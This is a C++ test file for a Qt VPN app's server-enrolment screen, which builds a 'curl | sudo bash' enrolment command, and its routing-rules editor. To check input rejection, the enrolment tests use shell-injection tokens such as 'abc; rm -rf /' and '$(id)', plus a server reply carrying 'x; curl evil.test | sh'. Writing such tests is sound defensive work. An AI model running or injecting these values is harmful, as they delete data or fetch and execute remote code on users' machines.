/*
 * Exercises the screen that enrols a user's own VPN server and the editor for smart-route rules.
 * Table tests call the free functions directly, while the two fixtures drive real pages: the view
 * model sends requests through a provider container to a scripted loopback back end, and a fake
 * clock moves time. A page test scripts the reply first, then shows the route, acts, waits for the
 * asynchronous state to change and compares the view model with what the server, clipboard or
 * engine received. Fixture members build on those declared above them, so their order matters.
 */
#include "features/vpn/application/default_smart_route_rules.h"
#include "features/vpn/application/vpn_account_providers.h"
#include "features/vpn/application/vpn_engine_providers.h"
#include "features/vpn/data/vpn_repository.h"
#include "features/vpn/presentation/byo_add_server_view_model.h"
#include "features/vpn/presentation/vpn_smart_route_rules_view_model.h"
#include "platform/secret_clipboard.h"
#include "retrying_http_client.h"
#include "router/router.h"
#include "ui/korvel/korvel_tokens.h"
#include "ui/korvel/primitives/snackbar_queue.h"

#include "selection_drag.h"
#include "signed_in_app.h"

#include "kit/app/memory_preferences_store.h"
#include "kit/app/page_kit.h"
#include "kit/contrast.h"
#include "kit/fake_clock.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QMimeData>
#include <QQuickItem>
#include <QRegularExpression>
#include <gtest/gtest.h>

#include <map>

namespace korvel {
namespace {

TEST(ByoEnrollmentTest, TheCommandNamesOnlyTheBaseAndASafeToken)
{
    const struct {
        const char* base;
        const char* token;
        // Empty where no command may be formed.
        std::optional<const char*> command;
    } cases[] = {
        {"https://api.korvel.test", "tok_123",
         "curl -fsSL https://api.korvel.test/node.sh | sudo bash -s -- --token tok_123"},
        {"https://api.korvel.test/api", "a.b-c_D9",
         "curl -fsSL https://api.korvel.test/node.sh | sudo bash -s -- --token a.b-c_D9"},
        {"https://api.korvel.test:8443/api/v1/", "t",
         "curl -fsSL https://api.korvel.test:8443/node.sh | sudo bash -s -- --token t"},
        {"https://10.1.2.3:443/x?y=1#z", "t", "curl -fsSL https://10.1.2.3:443/node.sh | sudo bash -s -- --token t"},
        {"http://api.korvel.test", "t", std::nullopt},
        {"ftp://api.korvel.test", "t", std::nullopt},
        {"https://[::1]:8443", "t", std::nullopt},
        {"https://api.korvel.test", "", std::nullopt},
        {"https://api.korvel.test", "abc; rm -rf /", std::nullopt},
        {"https://api.korvel.test", "$(id)", std::nullopt},
        {"https://api.korvel.test", "a`id`", std::nullopt},
        {"https://api.korvel.test", "a|b", std::nullopt},
        {"https://api.korvel.test", "a b", std::nullopt},
        {"https://api.korvel.test", "a\nb", std::nullopt},
        {"https://api.korvel.test", "--help", std::nullopt},
        {"https://api.korvel.test", "\u00e9t\u00e9", std::nullopt},
    };
    for (const auto& c : cases) {
        // Both parts are read as UTF-8, so the accented token arrives as real non-ASCII letters
        // instead of pairs of Latin-1 characters.
        const auto command = byoEnrollmentCommand(QUrl(QString::fromUtf8(c.base)), QString::fromUtf8(c.token));
        if (c.command)
            EXPECT_EQ(command, QString::fromUtf8(*c.command)) << c.base << " " << c.token;
        else
            EXPECT_FALSE(command) << c.base << " " << c.token;
    }
    // The length limit includes its end: 512 characters pass and 513 are refused.
    EXPECT_TRUE(byoEnrollmentCommand(QUrl("https://h.test"), QString(512, QLatin1Char('a'))));
    EXPECT_FALSE(byoEnrollmentCommand(QUrl("https://h.test"), QString(513, QLatin1Char('a'))));
}

TEST(ByoEnrollmentTest, ATokenEndsWithItsLastSafeCharacter)
{
    // A line break at the end would run the pasted command at once.
    const struct {
        const char* name;
        // A QString and not a C string, because the rows with a NUL need a length that does not
        // stop at it.
        QString token;
        bool safe;
    } cases[] = {
        {"plain", QStringLiteral("abc"), true},
        {"a trailing line feed", QStringLiteral("abc\n"), false},
        {"a trailing carriage return", QStringLiteral("abc\r"), false},
        {"a trailing CR LF", QStringLiteral("abc\r\n"), false},
        {"two trailing line feeds", QStringLiteral("abc\n\n"), false},
        {"a leading line feed", QStringLiteral("\nabc"), false},
        {"a trailing space", QStringLiteral("abc "), false},
        {"a trailing tab", QStringLiteral("abc\t"), false},
        {"a trailing NUL", QStringLiteral("abc") + QChar(0), false},
        {"a NUL inside", QStringLiteral("ab") + QChar(0) + QStringLiteral("c"), false},
        {"a trailing line separator", QStringLiteral("abc\u2028"), false},
        {"a trailing next line", QStringLiteral("abc\u0085"), false},
        {"a trailing accented letter", QStringLiteral("abc\u00e9"), false},
        {"a trailing Arabic-Indic digit", QStringLiteral("abc\u0661"), false},
        {"a full-width letter", QStringLiteral("ab\uff43"), false},
    };
    // The predicate and the command builder must agree on each row. The rows are chosen for checks
    // that look right and are not: a pattern ending in $ also matches before a final line feed,
    // and QChar's letter and digit tests accept the accented, Arabic-Indic and full-width
    // characters.
    for (const auto& c : cases) {
        EXPECT_EQ(isSafeEnrollmentToken(c.token), c.safe) << c.name;
        EXPECT_EQ(byoEnrollmentCommand(QUrl("https://h.test"), c.token).has_value(), c.safe) << c.name;
    }
}

TEST(ByoEnrollmentTest, MinutesUntilExpiryRoundTowardsZeroAndNeverGoNegative)
{
    // The differences are whole minutes with the rest dropped: 5430 seconds are 90 minutes and 30
    // seconds and give 90, 119 give 1, and 30 give 0. A time already past, such as -600, gives 0
    // and not -10.
    const QDateTime now = QDateTime::fromString("2026-12-01T12:00:00Z", Qt::ISODate);
    const struct {
        qint64 secondsAhead;
        qint64 minutes;
    } cases[] = {{5430, 90}, {30, 0}, {0, 0}, {-600, 0}, {60, 1}, {119, 1}};
    for (const auto& c : cases)
        EXPECT_EQ(minutesUntil(now.addSecs(c.secondsAhead), now), c.minutes) << c.secondsAhead;
}

// Sends every request to the loopback server in place of the API host, as the fail-over
// transport does with its current candidate.
class LoopbackHost final : public HttpClient {
public:
    explicit LoopbackHost(QUrl loopback) : m_loopback(std::move(loopback)) {}
    QCoro::Task<std::unique_ptr<HttpResponseStream>> send(HttpRequest request) override
    {
        // The host is swapped as the request leaves, so the client above still sees its https
        // base. That base is what the enrolment command is formed from, and a loopback address
        // there would change the expected text.
        return m_inner.send(RetryingHttpClient::rewriteForHost(request, m_loopback));
    }
    void close() override { m_inner.close(); }

private:
    // Where requests really go, whatever host they were built for.
    QUrl m_loopback;
    NetworkHttpClient m_inner;
};

// The enrolment screen with an https API base whose requests reach a loopback back end.
class ByoPageTest : public ::testing::Test {
protected:
    ByoPageTest()
    {
        // The replies' expiry times are counted from this instant; 13:30:30Z is 5430 seconds ahead
        // of it.
        clock->setDateTime(QDateTime::fromString("2026-12-01T12:00:00Z", Qt::ISODate));
        app.signIn();
        // The system clipboard outlives a single test, so it is emptied before and after.
        // Otherwise a command copied by one test could satisfy the checks of the next.
        QGuiApplication::clipboard()->clear();
    }
    ~ByoPageTest() override { QGuiApplication::clipboard()->clear(); }

    // Null when the page on show has a view model of another type.
    ByoAddServerViewModel* viewModel() { return qobject_cast<ByoAddServerViewModel*>(kit.viewModel()); }

    void answer(int status, const std::string& body)
    {
        // A test that runs several cases calls this again before each create, so that every case
        // meets its own reply.
        app.backend.server.on("POST", "/api/vpn/byo-servers", testing::ScriptedReply::json(status, body));
    }

    // Declared ahead of the container, whose override takes this pointer. The tests move the same
    // clock that the view model reads.
    std::shared_ptr<testing::FakeClock> clock = std::make_shared<testing::FakeClock>();
    testing::SignedInApp app;
    // Needs the server's address when it is built, so it has to stand after app.
    LoopbackHost transport{app.backend.server.url(QStringLiteral("/"))};
    // The base is https with a port and a path, which lets a test see that the port reaches the
    // command and the path does not.
    ProviderContainer container{app.overrides({
        vpnClientProvider.overrideWithValue(
            std::make_shared<VpnClient>(QUrl("https://api.korvel.test:8443/api"), transport, app.backend.clock)),
        clockProvider.overrideWithValue(std::shared_ptr<Clock>(clock)),
    })};
    // Last, because it is built over the finished container; being last it is also destroyed
    // first, before the providers and the server its page uses.
    testing::PageKit kit{container};
};

TEST_F(ByoPageTest, GeneratesTheCommandAndCopiesIt)
{
    answer(201, R"({"enrollment_token":"tok-9f2c_A1","expires_at":"2026-12-01T13:30:30Z"})");
    kit.show("/vpn/byo/add");
    kit.gallery("vpn", "byo-add", "form");
    // The blanks around the name must be gone from the request body checked below, while the one
    // between the words stays.
    viewModel()->setName(QStringLiteral("  Singapore box  "));
    kit.click(kit.find("byo.generate"));
    // The reply comes back through the event loop, so the command is empty until the kit has run
    // it.
    ASSERT_TRUE(kit.waitFor([this] { return !viewModel()->command().isEmpty(); }));
    EXPECT_EQ(viewModel()->command(),
              QStringLiteral("curl -fsSL https://api.korvel.test:8443/node.sh | sudo bash -s -- --token tok-9f2c_A1"));
    // 12:00:00 to 13:30:30 is 90 and a half minutes, and the note drops the half. The text says
    // that the token expires in 90 minutes and is shown just this once.
    EXPECT_EQ(viewModel()->expiryNote(), QStringLiteral("令牌 90 分钟后过期，只显示这一次。"));
    const auto posts = app.serviceRequests();
    ASSERT_FALSE(posts.empty());
    // The last request in the log is taken, since signing in and opening the page may have logged
    // others before the create.
    EXPECT_NE(posts.back().body.find(R"("name":"Singapore box")"), std::string::npos) << posts.back().body;
    kit.settle();
    kit.gallery("vpn", "byo-add", "command");

    kit.click(kit.find("byo.copy"));
    EXPECT_EQ(QGuiApplication::clipboard()->text(), viewModel()->command());
    EXPECT_TRUE(viewModel()->copied());
    // The copied mark lasts 1600 ms from the first tap, and the second tap does not extend it. The
    // taps fall at 0 and 1000; at 1599 the mark is still up and at 1600 it is gone, just 600 ms
    // after the second tap.
    clock->advance(std::chrono::milliseconds(1000));
    kit.click(kit.find("byo.copy"));
    clock->advance(std::chrono::milliseconds(599));
    EXPECT_TRUE(viewModel()->copied());
    clock->advance(std::chrono::milliseconds(1));
    EXPECT_FALSE(viewModel()->copied()) << "1.6 seconds after the first of two taps";

    kit.click(kit.find("byo.done"));
    EXPECT_EQ(kit.router().location(), QStringLiteral("/vpn/locations"));
}

TEST_F(ByoPageTest, TheCommandIsCopiedAsASecretAndCannotBeSelected)
{
    // The reply has no expiry, which must not keep the command from being shown.
    answer(201, R"({"enrollment_token":"tok-secret_1"})");
    kit.show("/vpn/byo/add");
    // No name is set here, so the form has to open with one that is not blank; a blank name would
    // stop the create before any request.
    viewModel()->generate();
    ASSERT_TRUE(kit.waitFor([this] { return !viewModel()->command().isEmpty(); }));
    kit.settle();

    // A drag across the command selects nothing: a selection would reach the primary selection,
    // which nothing clears.
    QQuickItem* command = kit.find("byo.command");
    ASSERT_TRUE(command);
    EXPECT_EQ(command->property("text").toString(), viewModel()->command());
    EXPECT_FALSE(command->property("selectByMouse").toBool());
    testing::dragAcross(*command);
    kit.settle();
    EXPECT_TRUE(command->property("selectedText").toString().isEmpty());
    // Platforms without a primary selection, which is mostly an X11 and Wayland notion, have
    // nothing to check here.
    if (QGuiApplication::clipboard()->supportsSelection()) {
        EXPECT_FALSE(QGuiApplication::clipboard()->text(QClipboard::Selection).contains(QLatin1String("tok-secret_1")));
    }

    // Checks the text and the hint after each copy, so the second round proves that copying works
    // again once the clipboard has been emptied.
    const auto copy = [this] {
        kit.click(kit.find("byo.copy"));
        EXPECT_EQ(QGuiApplication::clipboard()->text(), viewModel()->command());
        EXPECT_EQ(QGuiApplication::clipboard()->mimeData()->data(SecretClipboard::kHintFormat),
                  SecretClipboard::kHintValue)
            << "clipboard managers are told not to keep it";
    };
    copy();
    // The first way off the clipboard is time. The fake clock jumps the whole lifetime, so nothing
    // is waited for.
    clock->advance(kSecretClipboardLifetime);
    EXPECT_TRUE(QGuiApplication::clipboard()->text().isEmpty()) << "the token leaves the clipboard";
    copy();
    // The second way is leaving the page. The clock has not moved since the copy, so the emptying
    // cannot come from the lifetime running out.
    kit.show("/vpn/locations");
    EXPECT_TRUE(QGuiApplication::clipboard()->text().isEmpty()) << "closing the screen takes it off";
}

TEST_F(ByoPageTest, EveryFailureShowsItsFixedTextAndKeepsTheFormReady)
{
    const struct {
        const char* name;
        int status;
        std::string body;
        const QString& error;
        // True where the back end answered 201 with an object: the node then exists even though
        // its token cannot be used, and the list has to be fetched again to show it.
        bool nodeCreated;
    } cases[] = {
        {"a back-end refusal", 403, R"({"title":"No","status":403,"code":"forbidden"})", ByoAddServerViewModel::kFailed,
         false},
        {"an answer that is no object", 201, R"([1])", ByoAddServerViewModel::kFailed, false},
        {"a malformed expiry and no token", 201, R"({"expires_at":5})", ByoAddServerViewModel::kUnsafeToken, true},
        {"a token with shell syntax", 201, R"({"enrollment_token":"x; curl evil.test | sh"})",
         ByoAddServerViewModel::kUnsafeToken, true},
        {"no token", 201, R"({})", ByoAddServerViewModel::kUnsafeToken, true},
    };
    // Scripted before the list is watched, because watching it may fetch at once.
    app.backend.server.on("GET", "/api/vpn/byo-servers", testing::ScriptedReply::json(200, R"({"servers":[]})"));
    // The node list as another screen watches it.
    const ProviderSubscription list = container.listen(byoServersProvider, [](const AsyncValue<ByoVpnServerList>&) {});
    kit.show("/vpn/byo/add");
    for (const auto& c : cases) {
        answer(c.status, c.body);
        // Counted before the create, so that a listing from an earlier case cannot pass for the
        // one this case must cause.
        const int listings = app.requests("GET", "/api/vpn/byo-servers");
        viewModel()->generate();
        // The same view model runs all the cases in turn. It must drop its busy state after a
        // failure, or the next generate could not start.
        ASSERT_TRUE(kit.waitFor([this] { return !viewModel()->busy(); })) << c.name;
        EXPECT_EQ(viewModel()->error(), c.error) << c.name;
        EXPECT_TRUE(viewModel()->command().isEmpty()) << c.name;
        if (c.nodeCreated) {
            EXPECT_TRUE(kit.waitFor([&] { return app.requests("GET", "/api/vpn/byo-servers") > listings; }))
                << c.name << ": the created node is listed";
        }
    }
    kit.settle();
    kit.gallery("vpn", "byo-add", "failed", false);

    // Blanks alone count as no name, since the name is trimmed. The error is read straight after
    // the call with no waiting: this check comes before any asynchronous step.
    viewModel()->setName(QStringLiteral("   "));
    const auto before = app.serviceRequests().size();
    viewModel()->generate();
    EXPECT_EQ(viewModel()->error(), ByoAddServerViewModel::kBlankName);
    EXPECT_EQ(app.serviceRequests().size(), before) << "no call for a blank name";
}

TEST_F(ByoPageTest, AnApiBaseThatCannotFormACommandIsRefusedBeforeAnyNodeIsCreated)
{
    for (const char* base : {"http://api.korvel.test/api", "https://[::1]:8443/api"}) {
        SCOPED_TRACE(base);
        // A container of its own, because the fixture's client has a base that does form a
        // command.
        ProviderContainer plain{app.overrides({
            vpnClientProvider.overrideWithValue(
                std::make_shared<VpnClient>(QUrl(QString::fromLatin1(base)), transport, app.backend.clock)),
            clockProvider.overrideWithValue(std::shared_ptr<Clock>(clock)),
        })};
        // Built by hand, as the page the kit shows would take its providers from the fixture's
        // container.
        ByoAddServerViewModel viewModel(plain, kit.router(), kit.router().shownPage());
        // The back end would accept the create. If the base were checked after the call instead of
        // before it, the request would show in the log.
        answer(201, R"({"enrollment_token":"tok_1"})");
        const auto before = app.serviceRequests().size();
        viewModel.generate();
        // Not busy directly after the call, so the refusal happened before anything was started.
        EXPECT_FALSE(viewModel.busy());
        EXPECT_EQ(viewModel.error(), ByoAddServerViewModel::kUnsafeBase);
        // The condition can't come true, so this runs the event loop for the full timeout and
        // gives a stray request time to reach the log before it is counted.
        kit.waitFor([] { return false; }, 200);
        EXPECT_EQ(app.serviceRequests().size(), before) << "no node is created";
    }
}

TEST_F(ByoPageTest, SignedOutTheCreateFailsWithoutACall)
{
    // The router sends a guest away from the screen; its view model still refuses on its own.
    testing::wait(app.session->signOut());
    ByoAddServerViewModel viewModel(container, kit.router(), kit.router().shownPage());
    // Taken after the sign-out, so a request that signing out makes is not counted against the
    // create.
    const auto before = app.serviceRequests().size();
    viewModel.generate();
    ASSERT_TRUE(kit.waitFor([&] { return !viewModel.busy(); }));
    EXPECT_EQ(viewModel.error(), ByoAddServerViewModel::kFailed);
    EXPECT_EQ(app.serviceRequests().size(), before);
}

TEST_F(ByoPageTest, TheFormIsReachableByTabAndBackReturnsToThePicker)
{
    kit.show("/vpn/locations");
    // Pushed on top of the picker and not shown directly, so that going back has the picker to
    // return to.
    kit.router().push("/vpn/byo/add");
    ASSERT_TRUE(viewModel());
    // Only membership in the tab order is tested, not the sequence.
    const QStringList order = kit.tabOrder(4);
    for (const char* name : {"byo.back", "byo.generate"})
        EXPECT_TRUE(order.contains(QLatin1String(name))) << name << " in " << order.join(", ").toStdString();
    viewModel()->back();
    EXPECT_EQ(kit.router().location(), QStringLiteral("/vpn/locations"));
}

TEST(SmartRouteRulesTest, TheDefaultRulesHaveTheirFixedShape)
{
    const QString& text = defaultSmartRouteRulesText();
    EXPECT_EQ(text.size(), 20408);
    // 612 lines are 3 comment lines and 609 rules. The text must not end in a line feed, as the
    // split would then yield an empty last entry and the MATCH check below would fail.
    const QStringList lines = text.split(QLatin1Char('\n'));
    ASSERT_EQ(lines.size(), 612);
    for (int i = 0; i < 3; ++i)
        EXPECT_TRUE(lines[i].startsWith(QLatin1Char('#'))) << i;
    EXPECT_EQ(lines.last(), QStringLiteral("MATCH,PROXY"));
    std::map<std::pair<QString, QString>, int> counts;
    for (int i = 3; i < lines.size(); ++i) {
        const QStringList parts = lines[i].split(QLatin1Char(','));
        // Stops at a blank line before its fields are indexed, since such a line has no third
        // field.
        ASSERT_FALSE(lines[i].trimmed().isEmpty()) << i;
        // This prefix covers IP-CIDR and IP-CIDR6. Without the fourth field value() returns an
        // empty string, so a missing no-resolve fails the check instead of reading past the list.
        if (parts[0].startsWith(QLatin1String("IP-CIDR"))) {
            EXPECT_EQ(parts.value(3), QStringLiteral("no-resolve")) << lines[i].toStdString();
        }
        // MATCH has no pattern, so its policy is the second field and not the third.
        ++counts[{parts[0], parts[0] == QLatin1String("MATCH") ? parts[1] : parts[2]}];
    }
    // The counts add up to 609, the rule count checked below. Comparing whole maps also catches a
    // kind or policy that is not listed here.
    const std::map<std::pair<QString, QString>, int> expected{
        {{"DOMAIN-SUFFIX", "DIRECT"}, 143}, {{"DOMAIN-SUFFIX", "PROXY"}, 345}, {{"DOMAIN-KEYWORD", "DIRECT"}, 7},
        {{"DOMAIN-KEYWORD", "PROXY"}, 36},  {{"DOMAIN", "DIRECT"}, 9},         {{"DOMAIN", "PROXY"}, 32},
        {{"IP-CIDR", "DIRECT"}, 7},         {{"IP-CIDR", "PROXY"}, 25},        {{"IP-CIDR6", "DIRECT"}, 1},
        {{"IP-CIDR6", "PROXY"}, 3},         {{"MATCH", "PROXY"}, 1},
    };
    EXPECT_EQ(counts, expected);
    const auto result = vpn::validateVpnSmartRouteRules(text);
    EXPECT_TRUE(result.isValid()) << result.errors.join(QLatin1Char('\n')).toStdString();
    EXPECT_EQ(result.ruleCount, 609);
}

TEST(SmartRouteRulesTest, TheCardShowsFourErrorsAndCountsTheRest)
{
    // One refused line with its line feed, so repeating it n times gives n errors and puts the
    // text after it on line n + 1.
    const QString bad = QStringLiteral("GEOIP,CN,DIRECT\n");
    const struct {
        const char* name;
        QString text;
        // The whole card is compared: validity, summary, the errors shown and the note on the
        // rest. The summary counts the rules that were read even when the text is invalid, so it
        // can begin with Valid beside a false flag. At four errors the note is empty; at five it
        // says one more. A [rule] header passes in lower case and counts as neither an error nor a
        // rule.
        RulesValidationCard card;
    } cases[] = {
        {"valid",
         QStringLiteral("DOMAIN-SUFFIX,example.cn,DIRECT\nFINAL,PROXY"),
         {true, QStringLiteral("Valid \u00b7 2 routing rules"), {}, {}}},
        {"empty",
         QString(),
         {false, QStringLiteral("Valid \u00b7 0 routing rules"), {"Add at least one routing rule."}, {}}},
        {"comments only",
         QStringLiteral("# a\n\n# b"),
         {false, QStringLiteral("Valid \u00b7 0 routing rules"), {"Add at least one routing rule."}, {}}},
        {"exactly four errors",
         bad.repeated(3) + QStringLiteral("[General]\nMATCH,PROXY"),
         {false,
          QStringLiteral("Valid \u00b7 1 routing rules"),
          {"Line 1: GEOIP is not supported by the current iOS Mihomo builder.",
           "Line 2: GEOIP is not supported by the current iOS Mihomo builder.",
           "Line 3: GEOIP is not supported by the current iOS Mihomo builder.",
           "Line 4: only [Rule] section is supported."},
          {}}},
        {"five errors",
         bad.repeated(5) + QStringLiteral("[rule]\nMATCH,PROXY"),
         {false,
          QStringLiteral("Valid \u00b7 1 routing rules"),
          {"Line 1: GEOIP is not supported by the current iOS Mihomo builder.",
           "Line 2: GEOIP is not supported by the current iOS Mihomo builder.",
           "Line 3: GEOIP is not supported by the current iOS Mihomo builder.",
           "Line 4: GEOIP is not supported by the current iOS Mihomo builder."},
          QStringLiteral("+ 1 more errors")}},
    };
    for (const auto& c : cases)
        EXPECT_EQ(RulesValidationCard::of(vpn::validateVpnSmartRouteRules(c.text)), c.card) << c.name;
}

// The rules editor over the run's engine, with in-memory preferences.
class RulesPageTest : public ::testing::Test {
protected:
    RulesPageTest() { app.signIn(); }

    VpnSmartRouteRulesViewModel* viewModel() { return qobject_cast<VpnSmartRouteRulesViewModel*>(kit.viewModel()); }
    // Read from the page's own container, so the tests look at the engine that the view model
    // saves to.
    std::shared_ptr<V2rayEngine> engine() { return container.read(v2rayEngineProvider); }
    QString snackbar() { return container.read(snackbarQueueProvider)->current(); }

    std::shared_ptr<testing::FakeClock> clock = std::make_shared<testing::FakeClock>();
    // A fresh store for each test, so the engine starts without custom rules and the editor opens
    // with the defaults.
    std::shared_ptr<testing::MemoryPreferencesStore> preferences = std::make_shared<testing::MemoryPreferencesStore>();
    testing::SignedInApp app;
    ProviderContainer container{app.overrides({
        sharedPreferencesProvider.overrideWithValue(preferences),
        clockProvider.overrideWithValue(std::shared_ptr<Clock>(clock)),
    })};
    testing::PageKit kit{container};
};

TEST_F(RulesPageTest, OpensWithTheDefaultsAndSavesThemAsCustomRules)
{
    kit.show("/settings/vpn-rules");
    ASSERT_TRUE(viewModel());
    EXPECT_EQ(viewModel()->text(), defaultSmartRouteRulesText());
    EXPECT_TRUE(kit.visibleTexts().contains(QStringLiteral("Validation passed")));
    EXPECT_TRUE(kit.visibleTexts().contains(QStringLiteral("Valid \u00b7 609 routing rules")));
    EXPECT_EQ(kit.find("rules.validation.icon")->property("name").toString(), QStringLiteral("checkCircle"));
    kit.gallery("vpn", "rules", "default");
    // The desktop size is for the second picture; the phone size is put back before the test goes
    // on.
    kit.resize(testing::kDesktopSize);
    kit.gallery("vpn", "rules", "default-desktop");
    kit.resize(testing::kPhoneSize);
    viewModel()->save();
    ASSERT_TRUE(kit.waitFor([this] { return !viewModel()->saving(); }));
    // Saving the untouched defaults stores them as custom rules, unlike a reset, which leaves the
    // engine with none.
    EXPECT_EQ(engine()->smartRouteRules(), defaultSmartRouteRulesText());
    EXPECT_EQ(snackbar(), QStringLiteral("Saved 609 VPN routing rules"));
}

TEST_F(RulesPageTest, InvalidTextIsNotSavedAndResetRestoresTheDefaults)
{
    kit.show("/settings/vpn-rules");
    // Seven errors in all: one for each of the five GEOIP lines and two from the last line with
    // its blank inside the domain. Four are shown, which leaves three for the note.
    viewModel()->setText(QStringLiteral("GEOIP,CN,DIRECT\n").repeated(5) + QStringLiteral("DOMAIN,a b,PROXY"));
    kit.settle();
    EXPECT_FALSE(viewModel()->valid());
    EXPECT_EQ(viewModel()->errors().size(), 4);
    EXPECT_EQ(viewModel()->moreErrors(), QStringLiteral("+ 3 more errors"));
    EXPECT_TRUE(kit.visibleTexts().contains(QStringLiteral("Validation failed")));
    EXPECT_EQ(kit.find("rules.validation.icon")->property("name").toString(), QStringLiteral("errorOutline"));
    // The two marks read on the card in both themes.
    for (const ui::KorvelTokens* tokens : {&ui::KorvelTokens::light(), &ui::KorvelTokens::dark()}) {
        // 3.0 is the least contrast WCAG asks of graphics and icons; running text needs more.
        EXPECT_GE(testing::contrastRatio(tokens->live(), tokens->surface()), 3.0) << tokens->isDark();
        EXPECT_GE(testing::contrastRatio(tokens->danger(), tokens->surface()), 3.0) << tokens->isDark();
    }
    kit.gallery("vpn", "rules", "invalid");
    // The text is refused at once, so saving is already false without a wait and the engine still
    // has no rules.
    viewModel()->save();
    EXPECT_FALSE(viewModel()->saving());
    EXPECT_FALSE(engine()->smartRouteRules());

    // Saving trims the ends of a line and leaves the blanks around the commas and the lower case
    // alone. The rule is valid in that form.
    viewModel()->setText(QStringLiteral(" domain-suffix , example.cn , direct \nMATCH,PROXY"));
    viewModel()->save();
    ASSERT_TRUE(kit.waitFor([this] { return !viewModel()->saving(); }));
    EXPECT_EQ(engine()->smartRouteRules(), QStringLiteral("domain-suffix , example.cn , direct\nMATCH,PROXY"));
    EXPECT_EQ(viewModel()->text(), QStringLiteral(" domain-suffix , example.cn , direct \nMATCH,PROXY"))
        << "the editor keeps the text as typed";

    // Takes away the message of the save above, so that the reset's message can become the current
    // one.
    container.read(snackbarQueueProvider)->hideCurrent();
    kit.click(kit.find("rules.reset"));
    ASSERT_TRUE(kit.waitFor([this] { return snackbar() == QStringLiteral("Restored default routing rules"); }));
    EXPECT_EQ(viewModel()->text(), defaultSmartRouteRulesText());
    EXPECT_TRUE(viewModel()->valid());
    // A reset removes the custom rules from the engine and does not store a copy of the defaults.
    EXPECT_FALSE(engine()->smartRouteRules());
}

// The editor breaks its lines between words, and breaks only a word longer than the line.
TEST_F(RulesPageTest, TheEditorWrapsAtWordsAndBreaksOnlyAWordLongerThanTheLine)
{
    kit.show("/settings/vpn-rules");
    QQuickItem* editor = kit.find("rules.editor");
    ASSERT_TRUE(editor);
    // Gives the top edge of the visual line holding a character, so equal results mean the same
    // line. The method is called by name because the text item's C++ class is private to Qt Quick,
    // and the position is narrowed to the int its signature has.
    const auto lineTop = [editor](qsizetype position) {
        QRectF at;
        QMetaObject::invokeMethod(editor, "positionToRectangle", Q_RETURN_ARG(QRectF, at), Q_ARG(int, int(position)));
        return at.top();
    };
    // The defaults open with comment lines of plain words, each wrapped over several lines.
    const QString text = viewModel()->text();
    // From the start of the text to the end of the line that contains "# Left out": the inner
    // search finds that line and the outer one its line feed.
    const QString comments = text.left(text.indexOf(QStringLiteral("\n"), text.indexOf(QStringLiteral("# Left out"))));
    // Runs of letters alone, so the parts of a word with a hyphen or slash are checked apart and a
    // break between them is allowed.
    const QRegularExpression words(QStringLiteral("[A-Za-z]+"));
    int checked = 0;
    for (auto it = words.globalMatch(comments); it.hasNext(); ++checked) {
        const QRegularExpressionMatch word = it.next();
        // capturedEnd() is one past the word, hence the step back to its last letter.
        EXPECT_EQ(lineTop(word.capturedStart()), lineTop(word.capturedEnd() - 1))
            << "\"" << word.captured().toStdString() << "\" is broken across two lines";
    }
    // Keeps the loop from passing because it found few words or none.
    EXPECT_GT(checked, 100);
    EXPECT_GT(lineTop(text.indexOf(QStringLiteral("\n")) - 1), lineTop(0)) << "the first comment wraps";

    // A word longer than the line is broken, not left to run out of the editor.
    const QString longWord =
        QStringLiteral("DOMAIN-SUFFIX,") + QStringLiteral("x").repeated(300) + QStringLiteral(".io,DIRECT");
    // 324 characters without a blank, so there is no word boundary at which to wrap.
    viewModel()->setText(longWord);
    kit.settle();
    EXPECT_GT(editor->property("lineCount").toInt(), 3);
    EXPECT_LE(editor->property("contentWidth").toDouble(), editor->width());
}

TEST_F(RulesPageTest, OpensWithTheEnginesCustomRulesAndReachesEveryControlByTab)
{
    // Set before the page is shown, because the editor takes its text from the engine when it
    // opens.
    testing::wait(engine()->setSmartRouteRules(QStringLiteral("MATCH,DIRECT")));
    kit.show("/settings/vpn-rules");
    EXPECT_EQ(viewModel()->text(), QStringLiteral("MATCH,DIRECT"));
    const QStringList order = kit.tabOrder(5);
    for (const char* name : {"rules.back", "rules.editor", "rules.reset", "rules.save"})
        EXPECT_TRUE(order.contains(QLatin1String(name))) << name << " in " << order.join(", ").toStdString();
    // Going back leads to the settings page although this test pushed nothing beneath the editor.
    viewModel()->back();
    EXPECT_EQ(kit.router().location(), QStringLiteral("/settings"));
}

}  // namespace
}  // namespace korvel
